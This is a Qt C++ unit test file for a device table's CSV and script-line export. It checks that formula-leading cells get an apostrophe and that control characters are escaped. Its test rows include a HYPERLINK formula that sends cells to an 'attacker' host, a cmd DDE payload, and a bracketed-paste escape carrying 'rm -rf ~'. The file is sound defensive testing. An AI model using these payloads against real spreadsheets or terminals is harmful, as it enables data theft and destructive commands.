/*
 * Checks the two text forms in which table cells are exported: CSV, where an apostrophe goes
 * before text that a spreadsheet would take for a formula, and tab-separated lines for scripts,
 * where escapes keep the value exact. The first tests feed single functions from data rows. The
 * later ones fill a DeviceTable through SetHeader and PlaceDevice and check whole exports. Script
 * lines are also passed back through ReadScriptLines, so writer and reader must agree on the
 * escapes.
 */
#include "table/celltext.h"
#include "table/devicetable.h"
#include "table/tableexport.h"

#include "support/scriptlines.h"

#include <QRandomGenerator>
#include <QTest>

using namespace Qt::StringLiterals;

class TableExportTest : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test runs each private slot as a test and calls the slot with the same name and the
    // suffix _data first to get its rows.
    void commaSeparated_data();
    void commaSeparated();
    void formulaSafe_data();
    void formulaSafe();
    void exportedCell_data();
    void exportedCell();
    void filledRowsCsv();
    void scriptField_data();
    void scriptField();
    void scriptLinesReadBack();
    void scriptLineForTerminal();
    void scriptFieldsReadBackWhateverTheyHold();
};

void TableExportTest::commaSeparated_data()
{
    QTest::addColumn<QList<QStringList>>("records");
    QTest::addColumn<QString>("text");

    // An empty list gives empty text, not a lone CR LF, because the line end belongs to a record.
    QTest::newRow("no records") << QList<QStringList> {} << QString();
    QTest::newRow("plain fields, a CR LF after every record")
        << QList<QStringList> {{u"#"_s, u"IP Address"_s}, {u"1"_s, u"10.88.0.2"_s}}
        << u"#,IP Address\r\n1,10.88.0.2\r\n"_s;
    QTest::newRow("empty fields and blanks stand as they are")
        << QList<QStringList> {{u""_s, u" spaced "_s, u""_s}} << u", spaced ,\r\n"_s;
    // Only the field with the comma is quoted; its neighbour x stays bare.
    QTest::newRow("a comma") << QList<QStringList> {{u"rack 2, left"_s, u"x"_s}}
                             << u"\"rack 2, left\",x\r\n"_s;
    // A field that is a single double quote becomes four: the quote doubled, inside an enclosing
    // pair.
    QTest::newRow("double quotes doubled")
        << QList<QStringList> {{u"say \"hi\""_s, u"\""_s}} << u"\"say \"\"hi\"\"\",\"\"\"\"\r\n"_s;
    QTest::newRow("line breaks kept inside quotes")
        << QList<QStringList> {{u"one\ntwo"_s, u"three\rfour"_s, u"five\r\nsix"_s}}
        << u"\"one\ntwo\",\"three\rfour\",\"five\r\nsix\"\r\n"_s;
    QTest::newRow("a tab and other text need no quotes")
        << QList<QStringList> {{u"a\tb"_s, u"前台打印机 café…"_s, u"semi;colon"_s}}
        << u"a\tb,前台打印机 café…,semi;colon\r\n"_s;
}

void TableExportTest::commaSeparated()
{
    QFETCH(QList<QStringList>, records);
    QFETCH(QString, text);

    QCOMPARE(CommaSeparatedText(records), text);
}

void TableExportTest::formulaSafe_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("safe");

    // The apostrophe is the only change; quoting for CSV is a separate step that
    // CommaSeparatedText does.
    QTest::newRow("=") << u"=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s
                       << u"'=HYPERLINK(\"http://attacker/?d=\"&B3&C3,\"Manual\")"_s;
    QTest::newRow("+") << u"+1+1"_s << u"'+1+1"_s;
    QTest::newRow("-") << u"-2+3"_s << u"'-2+3"_s;
    QTest::newRow("@") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
    QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
    // Only the start of the text decides: this one begins with a letter, so the signs and the tab
    // and carriage return further in don't matter.
    QTest::newRow("only further in") << u"a=1+2-3@4\t\r"_s << u"a=1+2-3@4\t\r"_s;
    // Blanks are skipped to find the deciding character but are kept, and the apostrophe goes
    // before them, so it is the first character of the cell.
    QTest::newRow("blanks before") << u"  =1+1"_s << u"'  =1+1"_s;
    QTest::newRow("a no-break space before") << u"\u00A0+1"_s << u"'\u00A0+1"_s;
    QTest::newRow("an ideographic space and a tab before") << u"\u3000\t@A1"_s << u"'\u3000\t@A1"_s;
    // Behind the blanks comes a digit, so the plus sign after it has no effect.
    QTest::newRow("blanks before plain text") << u"  1+1"_s << u"  1+1"_s;
    QTest::newRow("an apostrophe already") << u"'=1"_s << u"'=1"_s;
    // Unlike a tab or a carriage return, a line feed in front brings no apostrophe here. In
    // ExportedCellText the framing line breaks are gone before the formula check.
    QTest::newRow("a line feed") << u"\n=1"_s << u"\n=1"_s;
    QTest::newRow("empty") << QString() << QString();
}

void TableExportTest::formulaSafe()
{
    QFETCH(QString, text);
    QFETCH(QString, safe);

    QCOMPARE(FormulaSafe(text), safe);
}

void TableExportTest::exportedCell_data()
{
    QTest::addColumn<QString>("cellText");
    QTest::addColumn<QString>("csvText"); // ExportedCellText
    QTest::addColumn<QString>("line"); // ExportedCellLine

    QTest::newRow("plain") << u"Front desk"_s << u"Front desk"_s << u"Front desk"_s;
    QTest::newRow("the line feed before the next key")
        << u"345678900000\n"_s << u"345678900000"_s << u"345678900000"_s;
    // Only line breaks are cut at the ends. The blank before CR LF belongs to the value and stays
    // in both forms.
    QTest::newRow("CR LF and blanks before it") << u"1.2.3 \r\n"_s << u"1.2.3 "_s << u"1.2.3 "_s;
    QTest::newRow("line breaks at both ends") << u"\r\n\nvalue\n\r"_s << u"value"_s << u"value"_s;
    // CR LF inside a value counts as one line break, so the single line gets one blank and not
    // two.
    QTest::newRow("a line break inside stays, on one line a blank")
        << u"first line\r\nsecond\n"_s << u"first line\r\nsecond"_s << u"first line second"_s;
    QTest::newRow("only line breaks") << u"\n\r\n"_s << QString() << QString();
    QTest::newRow("a formula after the framing line break")
        << u"\n=1+1\n"_s << u"'=1+1"_s << u"'=1+1"_s;
    // The carriage return is cut as a framing break, yet the apostrophe appears: the check looks
    // at what is left, which starts with @.
    QTest::newRow("a formula behind a carriage return")
        << u"\r@SUM(A1)"_s << u"'@SUM(A1)"_s << u"'@SUM(A1)"_s;
    QTest::newRow("a tab in front: the apostrophe stays on one line too")
        << u"\t-1"_s << u"'\t-1"_s << u"' -1"_s;
    // The equals sign doesn't begin the cell in either form, so neither gets an apostrophe.
    QTest::newRow("a formula only on the second line")
        << u"note\n=1"_s << u"note\n=1"_s << u"note =1"_s;
    // What would drive a terminal or a reader's program leaves as an escape; the tab and the
    // line breaks that CSV quotes stay in the file, and become blanks on one line.
    QTest::newRow("an escape sequence that ends a bracketed paste")
        << u"x\u001B[201~rm -rf ~\u0007"_s << u"x\\x1B[201~rm -rf ~\\x07"_s
        << u"x\\x1B[201~rm -rf ~\\x07"_s;
    QTest::newRow("NUL, DEL and a C1 control")
        << u"a\u0000b\u007Fc\u009Bd"_s << u"a\\x00b\\x7Fc\\u009Bd"_s << u"a\\x00b\\x7Fc\\u009Bd"_s;
    QTest::newRow("bidi override and zero width")
        << u"\u202Eevil\u200B"_s << u"\\u202Eevil\\u200B"_s << u"\\u202Eevil\\u200B"_s;
    QTest::newRow("a tab and a line break inside kept")
        << u"a\tb\nc"_s << u"a\tb\nc"_s << u"a b c"_s;
    QTest::newRow("a formula behind a no-break space")
        << u"\u00A0=1+1"_s << u"'\u00A0=1+1"_s << u"'\u00A0=1+1"_s;
    // The control character is written out as an escape, so the exported text begins with a
    // backslash and no longer with something to skip before the equals sign.
    QTest::newRow("an escape in front is no formula")
        << u"\u001B=1"_s << u"\\x1B=1"_s << u"\\x1B=1"_s;
    // The 1024 dashes and the ellipsis pass whole: the export adds the apostrophe and shortens
    // nothing, and the ellipsis isn't treated as a hidden character.
    QTest::newRow("a cut value keeps its ellipsis")
        << QString(1024, u'-') + u"…"_s << u"'"_s + QString(1024, u'-') + u"…"_s
        << u"'"_s + QString(1024, u'-') + u"…"_s;
}

void TableExportTest::exportedCell()
{
    QFETCH(QString, cellText);
    QFETCH(QString, csvText);
    QFETCH(QString, line);

    QCOMPARE(ExportedCellText(cellText), csvText);
    QCOMPARE(ExportedCellLine(cellText), line);
}

void TableExportTest::filledRowsCsv()
{
    DeviceTable table;
    // Before SetHeader the header record is six empty fields, hence five commas and a line end.
    QCOMPARE(FilledRowsCsv(table), QByteArray(",,,,,\r\n"));
    table.SetHeader();
    table.PlaceDevice(
        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
        u"10.88.0.2"_s);
    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
    // Both rows placed so far become free, so the next device is row 1 again and the earlier two
    // are missing from the export until they are placed anew.
    table.EmptyForRescan();
    table.PlaceDevice({u"mac-c\r\n"_s, u"-1"_s, u""_s, u"after the rescan\n"_s}, u"10.88.0.4"_s);

    // The header without its blanks, then the filled rows only.
    QCOMPARE(FilledRowsCsv(table),
             u"#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"
             "1,10.88.0.4,,mac-c,'-1,after the rescan\r\n"_s.toUtf8());
    table.PlaceDevice(
        {u"00:1A:2B:3C:4D:5E\n"_s, u"1.2.3\n"_s, u"123456789012"_s, u"=HYPERLINK(\"http://x/\")"_s},
        u"10.88.0.2"_s);
    // These two now follow the device found after the rescan and take rows 2 and 3. PlaceDevice
    // takes MAC, version, serial number and description in that order, while the export follows
    // the table's columns. The twelve-digit serial number comes out grouped; B2 isn't all digits
    // and stays.
    table.PlaceDevice({u"mac-b"_s, u"2.0"_s, u"B2"_s, u"two\nlines, \"quoted\""_s}, u"10.88.0.3"_s);
    // The apostrophe is added before CSV quoting, so it stands inside the quotes. The second
    // description is quoted for its line feed, comma and double quotes, and the line feed stays
    // raw in the file.
    QVERIFY(FilledRowsCsv(table).endsWith(
        u"2,10.88.0.2,1234-5678-9012,00:1A:2B:3C:4D:5E,1.2.3,\"'=HYPERLINK(\"\"http://x/\"\")\"\r\n"
        "3,10.88.0.3,B2,mac-b,2.0,\"two\nlines, \"\"quoted\"\"\"\r\n"_s.toUtf8()));

    // In the order a sorted view gives, free rows left out wherever they stand.
    table.EmptyForRescan();
    table.PlaceDevice({u"mac-x"_s, u"1.0"_s, u"X1"_s, u"first"_s}, u"10.88.0.5"_s);
    table.PlaceDevice({u"mac-y"_s, u"1.0"_s, u"Y2"_s, u"second\u0000"_s}, u"10.88.0.6"_s);
    // Row 3 held a device before the rescan but is free now, so it is left out though it is named
    // first. The header leads whatever the order, and the # column keeps the table's numbers 2 and
    // 1.
    QCOMPARE(FilledRowsCsv(table, {3, 2, 1}),
             u"#,IP Address,Serial Number,MAC Address,SW Version,Description\r\n"
             "2,10.88.0.6,Y2,mac-y,1.0,second\\x00\r\n"
             "1,10.88.0.5,X1,mac-x,1.0,first\r\n"_s.toUtf8());
}

void TableExportTest::scriptField_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("field");

    QTest::newRow("plain and wide text") << u"Pump 国标设备"_s << u"Pump 国标设备"_s;
    QTest::newRow("no apostrophe before a formula")
        << u"=HYPERLINK(\"x\")"_s << u"=HYPERLINK(\"x\")"_s;
    QTest::newRow("a minus in front stays") << u"-2+3"_s << u"-2+3"_s;
    QTest::newRow("tab and line breaks by name") << u"a\tb\nc\r\nd"_s << u"a\\tb\\nc\\r\\nd"_s;
    // A backslash in the value is doubled, so the four characters \x1B differ from the single
    // control character, which gets one backslash.
    QTest::newRow("a literal escape reads apart from a real one")
        << u"\\x1B \x1B"_s << u"\\\\x1B \\x1B"_s;
    QTest::newRow("other C0 and DEL as bytes") << u"\u0000\u0007\u007F"_s << u"\\x00\\x07\\x7F"_s;
    // ScriptField leaves these raw by default; scriptLineForTerminal covers the mode that escapes
    // them.
    QTest::newRow("C1 and bidi stay: the value is exact") << u"\u009B\u202E"_s << u"\u009B\u202E"_s;
    QTest::newRow("a backslash at the end") << u"C:\\"_s << u"C:\\\\"_s;
}

void TableExportTest::scriptField()
{
    QFETCH(QString, value);
    QFETCH(QString, field);

    QCOMPARE(ScriptField(value), field);
}

void TableExportTest::scriptLinesReadBack()
{
    // Hostile answers: their lines read back give the table's values exactly.
    const QStringList descriptions {
        u"\\x1B is not \x1B[2J"_s,
        u"=HYPERLINK(\"http://x/\") -2+3 @SUM"_s,
        u"tab\there, lines\r\ninside\nand\rout"_s,
        u"\u202Eevil\u202C \u200B\uFEFF\u2028 \u009B2J \u0000 \u007F"_s,
        u"ends in a backslash \\"_s,
        u"\\\\server\\share \\t \\n"_s,
    };
    DeviceTable table;
    table.SetHeader();
    // Device i lands in row i + 1 because row 0 is the header. The values are framed with line
    // breaks that the script line must drop, while the tab before 1.0 belongs to the value and
    // must survive.
    for (int i = 0; i < descriptions.size(); ++i)
        table.PlaceDevice({u"02:00:00:00:00:0%1\n"_s.arg(i), u"\t1.0\r\n"_s, u"123456789012"_s,
                           u"\r\n"_s + descriptions[i] + u"\r\n"_s},
                          u"10.88.0.%1"_s.arg(i + 2));

    QString text;
    for (int row = 1; row <= descriptions.size(); ++row)
        text += TabSeparatedForScripts(table, row);
    const QList<QStringList> read = ReadScriptLines(text);
    // A line break or tab left raw in a field would split it, giving more lines than devices or
    // more fields in a line. The count is checked first because the loop below indexes by row.
    QCOMPARE(read.size(), descriptions.size());
    for (int row = 1; row <= descriptions.size(); ++row) {
        QStringList values;
        for (int column = 0; column < DeviceTable::ColumnCount; ++column)
            values.append(WithoutFramingBreaks(table.cellText(row, column)).toString());
        QCOMPARE(read[row - 1], values);
        // The previous check takes its values from the table itself; this one compares with the
        // text that was put in, so a change made while storing the description shows too.
        QCOMPARE(read[row - 1][DeviceTable::Description], descriptions[row - 1]);
    }
    QCOMPARE(read[0][DeviceTable::SwVersion], u"\t1.0"_s);
    QCOMPARE(read[0][DeviceTable::SerialNumber], u"1234-5678-9012"_s);
}

void TableExportTest::scriptLineForTerminal()
{
    // For a terminal the hidden characters read as their escapes too, and none is left raw.
    DeviceTable table;
    table.SetHeader();
    table.PlaceDevice({u"02:00:00:00:00:01"_s, u"1.0"_s, u"7"_s,
                       u"\u202Eevil\u202C \u200B\uFEFF\u2028 \u009B2J \u0000\t\\x1B"_s},
                      u"10.88.0.2"_s);
    const QString line = TabSeparatedForScripts(table, 1, HiddenInScriptLine::Escaped);
    // Six fields are joined by five raw tabs and closed by one line feed. The tab inside the
    // description is written as \t and its backslash is doubled, so a reader can still tell
    // separators from content.
    QCOMPARE(line,
             u"1\t10.88.0.2\t7\t02:00:00:00:00:01\t1.0\t"
             u"\\u202Eevil\\u202C \\u200B\\uFEFF\\u2028 \\u009B2J \\x00\\t\\\\x1B\n"_s);
    // Going by code points keeps a surrogate pair together, so a character beyond 16 bits is
    // tested whole.
    for (const char32_t c : line.toUcs4())
        QVERIFY2(!IsHiddenCharacter(c) || c == u'\t' || c == u'\n',
                 qPrintable(QString::number(uint(c), 16)));
}

void TableExportTest::scriptFieldsReadBackWhateverTheyHold()
{
    // Values drawn from what makes escapes hard: backslashes next to the letters of escapes,
    // every control, hex digits after a control. Each reads back exactly, whatever follows.
    const QString alphabet
        = u"\\\\\\xtnr0123456789aAfF \t\n\r\u0000\u0001\u001B\u007F\u0085\u202E国"_s;
    QRandomGenerator random(27); // the same values at every run
    for (int i = 0; i < 2000; ++i) {
        QStringList values;
        for (int field = 0; field < 3; ++field) {
            QString value;
            // Lengths run from 0 to 11, so empty fields occur too. The backslash stands three
            // times in the alphabet and is drawn more often than the rest.
            for (int length = int(random.bounded(12)); length > 0; --length)
                value += alphabet[random.bounded(int(alphabet.size()))];
            values.append(value);
        }
        QStringList fields;
        for (const QString &value : std::as_const(values))
            fields.append(ScriptField(value));
        // Builds the line by hand, with tabs between the fields and a line feed at the end, so
        // ScriptField and ReadScriptLines are tested without a table.
        const QList<QStringList> read = ReadScriptLines(fields.join(u'\t') + u'\n');
        // Exactly one line with these three values must come back. The message shows the escaped
        // fields beside what was read, and QFAIL leaves the test at the first mismatch.
        if (read != QList<QStringList> {values})
            QFAIL(qPrintable(u"%1 read back as %2"_s.arg(
                fields.join(u'\t'), read.isEmpty() ? QString() : read.first().join(u'|'))));
    }
}

QTEST_MAIN(TableExportTest)
#include "tst_tableexport.moc"
